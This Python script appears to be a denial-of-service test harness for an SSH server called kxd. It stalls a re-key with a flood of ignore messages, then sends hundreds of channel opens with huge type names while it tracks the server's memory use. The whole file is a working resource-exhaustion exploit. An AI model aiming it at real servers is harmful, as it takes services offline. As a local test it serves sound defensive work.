#!/usr/bin/python3
"""A hostile client of kxd: it signs in anonymously, sends IGNORE_MIB of SSH_MSG_IGNORE so that
kxd starts a re-key, never answers kxd's KEXINIT, and then sends OPENS channel opens with an
unknown type name of NAME_BYTES: the refusals kxd owes it are held until the key exchange ends.
Prints kxd's resident memory (and its high-water mark) as it goes.

usage: hostile_rekey_hold.py SSH_PORT KXD_PID [IGNORE_MIB=1100] [OPENS=300] [NAME_BYTES=200000]

Needs python3-paramiko (Debian's; run it with /usr/bin/python3) and a kxd on 127.0.0.1 with
anonymous sign-in, e.g. `kxd --http 127.0.0.1:0 --ssh 127.0.0.1:0` in an empty directory."""
import socket, sys, time
import paramiko
from paramiko.common import MSG_KEXINIT
from paramiko.message import Message

port, pid = int(sys.argv[1]), int(sys.argv[2])
ignore_mib = int(sys.argv[3]) if len(sys.argv) > 3 else 1100
opens = int(sys.argv[4]) if len(sys.argv) > 4 else 300
name_bytes = int(sys.argv[5]) if len(sys.argv) > 5 else 200_000

def mem():
    f = dict(l.split(":", 1) for l in open(f"/proc/{pid}/status"))
    return f"RSS {int(f['VmRSS'].split()[0])/1024:.1f} MiB, high-water {int(f['VmHWM'].split()[0])/1024:.1f} MiB"

paramiko.packet.Packetizer.REKEY_BYTES = 2**62
paramiko.packet.Packetizer.REKEY_PACKETS = 2**62
sock = socket.create_connection(("127.0.0.1", port))
t = paramiko.Transport(sock)
t.start_client()
t.auth_password("tcp", "")
print("signed in:", mem(), flush=True)
table = dict(t._handler_table)
seen = []
table[MSG_KEXINIT] = lambda self, m: seen.append(time.time())
t._handler_table = table
chunk = b"x" * 32000
start = time.time()
sent = 0
while sent < ignore_mib * 2**20 and t.is_active():
    m = Message(); m.add_byte(bytes([2])); m.add_string(chunk)
    t._send_message(m); sent += len(chunk)
print(f"sent {sent/2**20:.0f} MiB of ignore in {time.time()-start:.1f} s; kxd KEXINIT seen: {len(seen)}; {mem()}", flush=True)
name = b"y" * name_bytes
for i in range(opens):
    if not t.is_active(): break
    m = Message(); m.add_byte(bytes([90])); m.add_string(name); m.add_int(i); m.add_int(2**20); m.add_int(32768)
    try:
        t._send_message(m)
    except Exception as e:
        print("send failed after", i, "opens:", e); break
print(f"sent opens; connection active: {t.is_active()}; {mem()}", flush=True)
for s in range(40):
    time.sleep(1)
    if not t.is_active():
        print(f"connection ended after {s+1} s; {mem()}", flush=True); break
    if s % 10 == 9: print(f"{s+1} s: {mem()}", flush=True)
print("end:", mem())
